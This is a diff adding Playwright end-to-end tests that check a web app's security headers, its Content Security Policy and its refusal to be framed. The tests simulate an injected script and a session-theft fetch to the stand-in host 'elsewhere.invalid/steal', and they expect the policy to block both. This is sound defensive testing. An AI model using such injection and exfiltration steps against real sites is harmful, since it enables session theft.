@@ -1,0 +1,64 @@
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
+
+import { E2E_BACKEND } from '../playwright.config';
+import { expect, storeToken, test } from './fixtures';
+
+const REPORTS_HEADING = 'Derniers rapports ajoutés :';
+
+test("the page comes with its security headers, and its own inline script runs under them while another's does not", async ({
+  page,
+  backend,
+  policyViolations,
+}) => {
+  await storeToken(page, await backend.login());
+  const answer = await page.goto('/');
+  const headers = answer!.headers();
+  expect(headers['x-content-type-options']).toBe('nosniff');
+  expect(headers['x-frame-options']).toBe('DENY');
+  const policy = headers['content-security-policy'];
+  expect(policy).toContain("frame-ancestors 'none'");
+  expect(policy).toMatch(new RegExp(`connect-src [^;]*${E2E_BACKEND.replace(/[.]/g, '\\.')}`));
+  await expect(page.getByText(REPORTS_HEADING)).toBeVisible();
+  // The page's inline script (allowed by its hash) asked for the home screen's code.
+  await expect(page.locator('head link[rel="preload"][as="script"]')).not.toHaveCount(0);
+
+  // What a script slipped into the page would try: run code of its own, or send the session away.
+  const outcome = await page.evaluate(async () => {
+    const inline = document.createElement('script');
+    inline.textContent = 'window.slipped = true';
+    document.head.appendChild(inline);
+    const sent = await fetch('https://elsewhere.invalid/steal').then(
+      () => 'sent',
+      () => 'refused',
+    );
+    return { ran: (window as { slipped?: boolean }).slipped === true, sent };
+  });
+  expect(outcome).toEqual({ ran: false, sent: 'refused' });
+  await expect
+    .poll(() => [...policyViolations].sort())
+    .toEqual([
+      expect.stringMatching(/^connect-src https:\/\/elsewhere\.invalid\/steal /),
+      expect.stringMatching(/^script-src-elem inline /),
+    ]);
+  // Provoked above: not a fault of the app.
+  policyViolations.splice(0);
+});
+
+test('another site cannot show the app in a frame', async ({ page, baseURL }) => {
+  // A page of another origin that frames the app, on a loopback port of its own.
+  const other = createServer((_req, res) => {
+    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
+    res.end(`<!doctype html><title>Ailleurs</title><iframe title="app" src="${baseURL}/"></iframe>`);
+  });
+  await new Promise<void>((ok) => other.listen(0, '127.0.0.1', ok));
+  try {
+    const framed = page.waitForEvent('framenavigated', (frame) => frame !== page.mainFrame());
+    await page.goto(`http://127.0.0.1:${(other.address() as AddressInfo).port}/`);
+    // The browser puts its error page in the frame instead of the app.
+    expect((await framed).url()).toMatch(/^chrome-error:/);
+    await expect(page.frameLocator('iframe[title="app"]').locator('#first-paint, #root')).toHaveCount(0);
+  } finally {
+    await new Promise((ok) => other.close(ok));
+  }
+});
